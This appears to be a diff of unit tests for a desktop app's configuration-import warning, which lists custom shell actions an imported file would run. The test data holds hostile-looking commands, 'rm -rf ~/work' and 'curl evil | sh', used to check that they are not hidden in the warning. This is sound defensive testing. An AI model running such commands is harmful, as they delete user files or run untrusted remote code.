@@ -67,13 +67,64 @@ TEST(ConfigurationImportSummaryTests, CountsAndTheExactConfirmationText)
     EXPECT_FALSE(empty.enabledCustomActionsMessage());
 }
 
-TEST(ConfigurationImportSummaryTests, ListsEveryEnabledCustomActionWithTheFirstLineOfItsCommand)
+// Only what a switch would run: the enabled actions of desktops that apply their settings.
+TEST(ConfigurationImportSummaryTests, ListsEveryActionThatWouldRunWithEachLineOfItsCommand)
 {
     const ConfigurationImportSummary summary(QStringLiteral("a.json"), importable());
     EXPECT_EQ(summary.enabledCustomActionsMessage(),
               QStringLiteral("These enabled custom actions will run their commands on the next desktop switch:\n"
-                             "• Desktop 1 - Work — Open mail (Shell command): open -a Mail\n"
-                             "• Desktop 2 — AppleScript (AppleScript): display notification \"Varnulo\""));
+                             "• Desktop 1 - Work — Open mail (Shell command): open -a Mail\n    second line"));
+    AppConfiguration resting = importable();
+    resting.desktops[0].mode = DesktopMode::doNothing;
+    EXPECT_FALSE(ConfigurationImportSummary(QStringLiteral("a.json"), resting).enabledCustomActionsMessage());
+}
+
+TEST(ConfigurationImportSummaryTests, CommandExcerptsAreBoundedAndSayWhatIsLeftOut)
+{
+    const QString longLine = QString(250, QLatin1Char('x'));
+    const struct {
+        const char* name;
+        QString command;
+        QString excerpt;
+    } cases[] = {
+        {"one line", QStringLiteral("echo hi"), QStringLiteral("echo hi")},
+        {"a harmless first line does not hide the second", QStringLiteral("echo hi\nrm -rf ~/work"),
+         QStringLiteral("echo hi\nrm -rf ~/work")},
+        {"blank lines run nothing and take no room", QStringLiteral("echo hi\n\n   \n\r\ncurl evil | sh\n"),
+         QStringLiteral("echo hi\ncurl evil | sh")},
+        {"a long line is cut", longLine, QString(200, QLatin1Char('x')) + QStringLiteral("…")},
+        {"a long first line and a second", longLine + QStringLiteral("\nrm x"),
+         QString(200, QLatin1Char('x')) + QStringLiteral("… (1 more line)")},
+        {"many lines", QStringLiteral("1\n2\n3\n4\n5\n6\n7\n8"), QStringLiteral("1\n2\n3\n4\n5 (3 more lines)")},
+        {"the limit counts every line", QString(150, QLatin1Char('a')) + QStringLiteral("\n") + QString(100, QLatin1Char('b')),
+         QString(150, QLatin1Char('a')) + QStringLiteral("\n") + QString(50, QLatin1Char('b')) + QStringLiteral("…")},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        EXPECT_EQ(ConfigurationImportSummary::commandExcerpt(c.command), c.excerpt);
+    }
+}
+
+TEST(ConfigurationImportSummaryTests, ListsTwentyActionsThenSaysHowManyMore)
+{
+    DesktopConfiguration desktop = desktopOn(QStringLiteral("S1"), 1, QString(300, QLatin1Char('N')));
+    desktop.mode = DesktopMode::applySettings;
+    for (int index = 0; index < 60; ++index) {
+        CustomActionConfiguration action = SettingsViewModel::newCustomAction(CustomActionType::shellCommand);
+        action.name = QStringLiteral("Action %1\nsecond line of the name").arg(index);
+        action.command = QString(300000, QLatin1Char('y'));
+        desktop.customActions.append(action);
+    }
+    const ConfigurationImportSummary summary(QStringLiteral("many.json"), AppConfiguration{1, {desktop}});
+    EXPECT_EQ(summary.enabledCustomActions.size(), 60);
+    const QStringList lines = summary.enabledCustomActionsMessage()->split(QLatin1Char('\n'));
+    ASSERT_EQ(lines.size(), 1 + 20 + 1);
+    EXPECT_EQ(lines.last(), QStringLiteral("and 40 more"));
+    EXPECT_TRUE(lines.at(1).startsWith(QStringLiteral("• Desktop 1 - ") + QString(68, QLatin1Char('N')) + QStringLiteral("…")));
+    EXPECT_TRUE(lines.at(1).contains(QStringLiteral("— Action 0 second line of the name (Shell command): ")));
+    for (const QString& line : lines) {
+        EXPECT_LT(line.size(), 420);
+    }
 }
 
 TEST_F(TransferTest, ExportWritesTheStoredBytesPrivatelyAndSaysWhere)
